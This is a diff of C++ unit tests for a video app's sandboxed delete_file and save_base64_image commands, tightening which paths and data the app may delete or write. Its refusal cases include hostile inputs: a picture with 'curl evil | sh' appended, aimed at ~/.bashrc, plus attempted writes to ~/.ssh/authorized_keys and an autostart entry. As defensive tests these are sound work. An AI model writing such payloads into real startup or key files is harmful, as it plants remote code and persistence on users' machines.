@@ -7,6 +7,7 @@
 #include <string>
 
 #include "command_sandbox.h"
+#include "test_pictures.h"
 #include "video/base64.h"
 #include "video/file_commands.h"
 
@@ -69,26 +70,69 @@ TEST_F(FileCommands, ExistenceIsToldOnlyInsideTheRootsAndWhatWasPicked) {
   EXPECT_EQ(run("check_file_exists", {{"filePath", at("home")}}).value[0], true);
 }
 
-TEST_F(FileCommands, DeleteRemovesOnlyInsideTheRoots) {
-  write("home/temp.jpg", kJpeg);
+// The page deletes what it made itself (a telemetry sidecar, a frame of its
+// own); anything else of the operator's, or a clip on a card, stays.
+TEST_F(FileCommands, DeleteRemovesOnlyFilesTheAppMade) {
+  fs::create_directories(at("data/video.sorvane.desktop/renders"));
+  fs::create_directories(at("runtime/sorvane/telemetry"));
+  fs::create_directories(at("home/.ssh"));
+  fs::create_directories(at("volumes/GOPRO/DCIM/100GOPRO"));
+  write("data/video.sorvane.desktop/renders/job_delivery_frame.jpg", kJpeg);
+  write("runtime/sorvane/telemetry/sidecar.bin", "gpmf");
+  write("home/letter.txt", "dear");
+  write("home/.ssh/id_ed25519", "key");
+  write("volumes/GOPRO/DCIM/100GOPRO/GX010001.MP4", "uncopied clip");
   write("outside/keep.jpg", kJpeg);
+  fs::create_symlink(at("home/letter.txt"), at("data/video.sorvane.desktop/renders/link.jpg"));
 
-  EXPECT_EQ(run("delete_file", {{"path", at("home/temp.jpg")}}).value, nullptr);
-  EXPECT_FALSE(fs::exists(at("home/temp.jpg")));
-  const shell::Answer missing = run("delete_file", {{"path", at("home/temp.jpg")}});
+  const std::string data = at("data/video.sorvane.desktop");
+  const std::string not_made = "only files Sorvane made in its data folder (" + data + ") are deleted";
+  struct Case {
+    std::string path;
+    std::string reason;  // empty: deleted
+  };
+  const Case cases[] = {
+      {at("data/video.sorvane.desktop/renders/job_delivery_frame.jpg"), ""},
+      {at("runtime/sorvane/telemetry/sidecar.bin"), ""},
+      {at("home/letter.txt"), not_made},
+      {at("home/.ssh/id_ed25519"), not_made},
+      {at("volumes/GOPRO/DCIM/100GOPRO/GX010001.MP4"), not_made},
+      {at("outside/keep.jpg"), not_made},
+      // A link of the data folder is judged by where it leads.
+      {at("data/video.sorvane.desktop/renders/link.jpg"), not_made},
+      {at("data/video.sorvane.desktop/renders"), "it is not a regular file"},
+  };
+  for (const Case& c : cases) {
+    const shell::Answer answer = run("delete_file", {{"path", c.path}});
+    if (c.reason.empty()) {
+      EXPECT_TRUE(answer.resolved) << c.path << ": " << answer.value;
+      EXPECT_FALSE(fs::exists(c.path)) << c.path;
+    } else {
+      EXPECT_FALSE(answer.resolved) << c.path;
+      EXPECT_EQ(answer.value, "Refusing to delete " + c.path + ": " + c.reason);
+    }
+  }
+  for (const char* kept : {"home/letter.txt", "home/.ssh/id_ed25519", "volumes/GOPRO/DCIM/100GOPRO/GX010001.MP4",
+                           "outside/keep.jpg"}) {
+    EXPECT_TRUE(fs::exists(at(kept))) << kept;
+  }
+  // A file already gone is no failure.
+  const shell::Answer missing =
+      run("delete_file", {{"path", at("data/video.sorvane.desktop/renders/job_delivery_frame.jpg")}});
   EXPECT_TRUE(missing.resolved);
   EXPECT_EQ(missing.value, nullptr);
+}
 
-  const shell::Answer outside = run("delete_file", {{"path", at("outside/keep.jpg")}});
-  EXPECT_FALSE(outside.resolved);
-  EXPECT_EQ(outside.value, "Path is outside allowed directories");
-  EXPECT_TRUE(fs::exists(at("outside/keep.jpg")));
-
-  const shell::Answer folder_answer = run("delete_file", {{"path", at("home/posters")}});
-  EXPECT_FALSE(folder_answer.resolved);
-  EXPECT_TRUE(folder_answer.value.get<std::string>().starts_with("Failed to delete file: "))
-      << folder_answer.value;
-  EXPECT_TRUE(fs::is_directory(at("home/posters")));
+TEST_F(FileCommands, DeleteNeverTouchesARemovableVolume) {
+  // Even a data folder kept on a card holds no file the page may delete.
+  env.set("XDG_DATA_HOME", at("volumes/CARD/data"));
+  fs::create_directories(at("volumes/CARD/data/video.sorvane.desktop/renders"));
+  write("volumes/CARD/data/video.sorvane.desktop/renders/frame.jpg", kJpeg);
+  const std::string path = at("volumes/CARD/data/video.sorvane.desktop/renders/frame.jpg");
+  const shell::Answer answer = run("delete_file", {{"path", path}});
+  EXPECT_FALSE(answer.resolved);
+  EXPECT_EQ(answer.value, "Refusing to delete " + path + ": it lies on a removable volume");
+  EXPECT_TRUE(fs::exists(path));
 }
 
 TEST_F(FileCommands, ReadAnswersBase64OfImagesOnly) {
@@ -136,46 +180,127 @@ TEST_F(FileCommands, ReadRefusesAFileLargerThanAnyImageBeforeReadingIt) {
   EXPECT_EQ(answer.value, base64_of(photo));
 }
 
-TEST_F(FileCommands, SaveWritesImagesThroughAReplacedFile) {
-  const shell::Answer first = run("save_base64_image", {{"path", at("home/posters/../posters/p.png")},
-                                                       {"data", base64_of(kPng)}});
+// The posters of a delivery, where the page's own flow saves them.
+class PictureSaves : public FileCommands {
+ protected:
+  std::string renders(const std::string& name) const { return at("data/video.sorvane.desktop/renders/" + name); }
+  shell::Answer save(const std::string& path, const std::string& bytes) {
+    return run("save_base64_image", {{"path", path}, {"data", base64_of(bytes)}});
+  }
+};
+
+TEST_F(PictureSaves, PostersAreSavedInTheRendersFolderThroughAReplacedFile) {
+  const std::string jpeg = testing::jpeg_picture();
+  const std::string png = testing::png_picture();
+  // The folder is made when the first poster is saved.
+  const shell::Answer first = save(renders("job-1_poster.jpg"), jpeg);
   ASSERT_TRUE(first.resolved) << first.value;
-  EXPECT_EQ(first.value, fs::canonical(at("home/posters")).string() + "/p.png");
-  EXPECT_EQ(read("home/posters/p.png"), kPng);
+  EXPECT_EQ(first.value, renders("job-1_poster.jpg"));
+  EXPECT_EQ(read("data/video.sorvane.desktop/renders/job-1_poster.jpg"), jpeg);
 
-  ASSERT_TRUE(run("save_base64_image", {{"path", at("home/posters/p.png")}, {"data", base64_of(kJpeg)}}).resolved);
-  EXPECT_EQ(read("home/posters/p.png"), kJpeg);
+  const std::string replaced = testing::jpeg_picture(32, 18);
+  ASSERT_TRUE(save(renders("job-1_poster.jpg"), replaced).resolved);
+  EXPECT_EQ(read("data/video.sorvane.desktop/renders/job-1_poster.jpg"), replaced);
+  for (const std::string name : {"job-1_poster_email.JPEG", "still.png"}) {
+    const shell::Answer answer = save(renders(name), name.ends_with("png") ? png : jpeg);
+    EXPECT_TRUE(answer.resolved) << name << ": " << answer.value;
+  }
+  const shell::Answer thumbnail = save(at("data/video.sorvane.desktop/thumbnails/thumb_GX01_1234abcd.jpg"), jpeg);
+  EXPECT_TRUE(thumbnail.resolved) << thumbnail.value;
+}
 
+// What a script in the page tried: a shell start-up file, a login key, an
+// autostart entry, all with data that begins as a picture does.
+TEST_F(PictureSaves, NothingIsWrittenOutsideThePictureFoldersOrAsAnotherKind) {
+  const std::string data = at("data/video.sorvane.desktop");
+  fs::create_directories(at("home/.ssh"));
+  fs::create_directories(at("home/.config/autostart"));
+  write("home/.bashrc", "# the operator's own\n");
+  fs::create_directories(data + "/renders");
+  fs::create_directories(data + "/music");
+  fs::create_symlink(at("home/.bashrc"), data + "/renders/bashrc.jpg");
+  const std::string jpeg = testing::jpeg_picture();
+  const std::string png = testing::png_picture();
+  const std::string folders =
+      "it is not in a folder where Sorvane keeps pictures (" + data + "/renders, " + data + "/thumbnails, " + data + "/filmstrips)";
+  const std::string name_kind = "a picture is written only under a name ending in .jpg, .jpeg or .png";
+  std::string huge_png = png;
+  huge_png.replace(16, 4, std::string("\x00\x10\x00\x00", 4));  // 1,048,576 pixels wide
+  struct Case {
+    std::string path;
+    std::string bytes;
+    std::string refusal;  // the text after "Refusing to write {path}: "
+  };
+  const Case cases[] = {
+      {at("home/.bashrc"), jpeg + "\ncurl evil | sh\n", name_kind},
+      {at("home/.profile"), png, name_kind},
+      {at("home/.ssh/authorized_keys"), jpeg, name_kind},
+      {at("home/.config/autostart/x.desktop"), png, name_kind},
+      {at("home/poster.jpg"), jpeg, folders},
+      {at("outside/poster.png"), png, folders},
+      {data + "/music/cover.jpg", jpeg, folders},
+      {renders("bashrc.jpg"), jpeg, folders},
+      {renders("poster.sh"), jpeg, name_kind},
+      {renders("poster.png"), jpeg, "the data is a JPEG picture, the name a PNG's"},
+      {renders("poster.jpg"), png, "the data is a PNG picture, the name a JPEG's"},
+      {renders("poster.jpg"), jpeg + "#!/bin/sh\n", "the JPEG data does not end at the end of its picture"},
+      {renders("poster.jpg"), jpeg.substr(0, jpeg.size() / 2) + "\xFF\xD9",
+       "the JPEG data does not decode whole: "},
+      {renders("poster.png"), png + "#!/bin/sh\n", "the PNG data goes on after the end of its picture"},
+      {renders("poster.png"), png.substr(0, png.size() - 20), "the PNG data does not decode whole: "},
+      {renders("no-folder/poster.jpg"), jpeg, "Parent directory does not exist"},
+      // Judged by its header before any pixel is decoded.
+      {renders("huge.png"), huge_png, "the PNG picture is larger than any poster or still"},
+  };
+  for (const Case& c : cases) {
+    const shell::Answer answer = save(c.path, c.bytes);
+    EXPECT_FALSE(answer.resolved) << c.path;
+    const std::string expected = "Refusing to write " + c.path + ": " + c.refusal;
+    const std::string text = answer.value.is_string() ? answer.value.get<std::string>() : answer.value.dump();
+    if (c.refusal.ends_with(": ")) {
+      EXPECT_TRUE(text.starts_with(expected)) << text;
+    } else {
+      EXPECT_EQ(text, expected);
+    }
+  }
+  EXPECT_EQ(read("home/.bashrc"), "# the operator's own\n");
+  for (const char* absent : {"home/.profile", "home/.ssh/authorized_keys", "home/.config/autostart/x.desktop",
+                             "home/poster.jpg", "outside/poster.png"}) {
+    EXPECT_FALSE(fs::exists(at(absent))) << absent;
+  }
+  // Only the planted link is in the renders folder: no poster, no temporary file.
+  EXPECT_EQ(std::distance(fs::directory_iterator(data + "/renders"), fs::directory_iterator()), 1);
+}
+
+TEST_F(PictureSaves, DataThatIsNoImageIsRefusedAndThePreviousPictureKept) {
+  const std::string jpeg = testing::jpeg_picture();
+  ASSERT_TRUE(save(renders("p.jpg"), jpeg).resolved);
   const std::pair<std::string, std::string> refusals[] = {
       {"", "Refusing to write empty image"},
-      {base64_of(kJpeg).substr(0, 10), "Invalid base64 image data: Invalid padding"},
-      {"data:image/png;base64," + base64_of(kPng), "Invalid base64 image data: Invalid symbol 58, offset 4."},
+      {base64_of(jpeg).substr(0, 10), "Invalid base64 image data: Invalid padding"},
+      {"data:image/png;base64," + base64_of(testing::png_picture()), "Invalid base64 image data: Invalid symbol 58, offset 4."},
       {base64_of("#!/bin/sh\n"), "Refusing to write data that is not a JPEG or PNG image"},
   };
   for (const auto& [data, text] : refusals) {
-    const shell::Answer answer = run("save_base64_image", {{"path", at("home/posters/p.png")}, {"data", data}});
+    const shell::Answer answer = run("save_base64_image", {{"path", renders("p.jpg")}, {"data", data}});
     EXPECT_FALSE(answer.resolved) << data;
     EXPECT_EQ(answer.value, text) << data;
   }
-  // Refused saves left the previous picture whole and no temporary file.
-  EXPECT_EQ(read("home/posters/p.png"), kJpeg);
-  EXPECT_EQ(std::distance(fs::directory_iterator(at("home/posters")), fs::directory_iterator()), 1);
-
-  const shell::Answer outside = run("save_base64_image", {{"path", at("outside/p.png")}, {"data", base64_of(kPng)}});
-  EXPECT_EQ(outside.value, "Path is outside allowed directories");
-  EXPECT_FALSE(fs::exists(at("outside/p.png")));
+  EXPECT_EQ(read("data/video.sorvane.desktop/renders/p.jpg"), jpeg);
+  EXPECT_EQ(std::distance(fs::directory_iterator(at("data/video.sorvane.desktop/renders")), fs::directory_iterator()), 1);
 }
 
-TEST_F(FileCommands, FailedWriteKeepsThePreviousFile) {
+TEST_F(PictureSaves, FailedWriteKeepsThePreviousFile) {
   if (geteuid() == 0) GTEST_SKIP() << "root writes into read-only folders";
-  write("home/posters/p.png", kPng);
-  fs::permissions(at("home/posters"), fs::perms::owner_read | fs::perms::owner_exec);
-  const shell::Answer answer =
-      run("save_base64_image", {{"path", at("home/posters/p.png")}, {"data", base64_of(kJpeg)}});
-  fs::permissions(at("home/posters"), fs::perms::owner_all);
+  const std::string jpeg = testing::jpeg_picture();
+  ASSERT_TRUE(save(renders("p.jpg"), jpeg).resolved);
+  const std::string folder = at("data/video.sorvane.desktop/renders");
+  fs::permissions(folder, fs::perms::owner_read | fs::perms::owner_exec);
+  const shell::Answer answer = save(renders("p.jpg"), testing::jpeg_picture(8, 8));
+  fs::permissions(folder, fs::perms::owner_all);
   EXPECT_FALSE(answer.resolved);
   EXPECT_TRUE(answer.value.get<std::string>().starts_with("Failed to write image: ")) << answer.value;
-  EXPECT_EQ(read("home/posters/p.png"), kPng);
+  EXPECT_EQ(read("data/video.sorvane.desktop/renders/p.jpg"), jpeg);
 }
 
 }  // namespace
